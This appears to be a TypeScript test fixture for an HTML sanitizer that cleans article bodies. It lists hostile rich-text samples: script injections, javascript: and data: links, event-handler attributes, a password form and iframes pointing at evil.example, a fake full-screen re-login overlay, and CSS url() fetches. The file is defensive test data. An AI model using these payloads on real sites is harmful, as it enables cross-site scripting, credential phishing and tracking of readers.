/**
 * Hostile rich text, for every place that shows article bodies (the app's article view, the web site's share
 * page): after cleaning, nothing in the body matches `absent`.
 */
export const hostileBodies: [name: string, html: string, absent: string][] = [
  ['a script element', '<p>a</p><script>window.ran = 1</script>', 'script'],
  ['a script inside SVG', '<svg><script>window.ran = 1</script><rect /></svg>', 'script'],
  ['an iframe', '<iframe src="https://evil.example/"></iframe><p>a</p>', 'iframe'],
  ['a frameset', '<frameset><frame src="https://evil.example/"></frameset>', 'frameset, frame'],
  ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
  [
    'a form asking for a password',
    '<form action="https://evil.example/"><input name="password"></form>',
    'form',
  ],
  ['a base address', '<base href="https://evil.example/"><a href="/a">a</a>', 'base'],
  ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta'],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/s.css"><p>a</p>', 'link'],
  ['an HTML style sheet', '<p>a</p><style>body { display: none }</style>', 'style'],
  ['an SVG style sheet', '<svg><style>rect { position: fixed }</style><rect /></svg>', 'style'],
  ['onerror on a picture', '<img src="x.jpg" onerror="window.ran = 1">', '[onerror]'],
  ['onclick on a link', '<a href="/a" onclick="window.ran = 1">a</a>', '[onclick]'],
  ['onload on a table', '<table onload="window.ran = 1"><tr><td>1</td></tr></table>', '[onload]'],
  ['a javascript: link', '<a href="javascript:window.ran = 1">a</a>', '[href*="script:" i]'],
  ['an upper-case javascript: link', '<a href=" JaVaScRiPt:window.ran = 1">a</a>', '[href*="script:" i]'],
  [
    'a data: page behind a link',
    '<a href="data:text/html,<script>window.ran = 1</script>">a</a>',
    '[href^="data:" i]',
  ],
  [
    'a fixed box laid over the page',
    '<div style="position:fixed;inset:0;top:0;left:0;z-index:99999;background:#fff">请重新登录</div>',
    '[style*="position" i], [style*="inset" i], [style*="z-index" i], [style*="top" i], [style*="left" i]',
  ],
  [
    'a shifted box',
    '<p style="position:relative;top:-400px;color:red">a</p>',
    '[style*="position" i], [style*="top" i]',
  ],
  [
    'a fetch through a background',
    '<p style="background-image:url(https://evil.example/t.gif)">a</p>',
    '[style*="url" i]',
  ],
  [
    'a fetch in a shorthand',
    '<p style="width:10px;background:#fff URL(https://evil.example/t.gif)">a</p>',
    '[style*="url" i]',
  ],
  [
    'a fetch through a custom property',
    '<p style="--x:url(https://evil.example/t.gif);color:blue">a</p>',
    '[style*="url" i]',
  ],
];
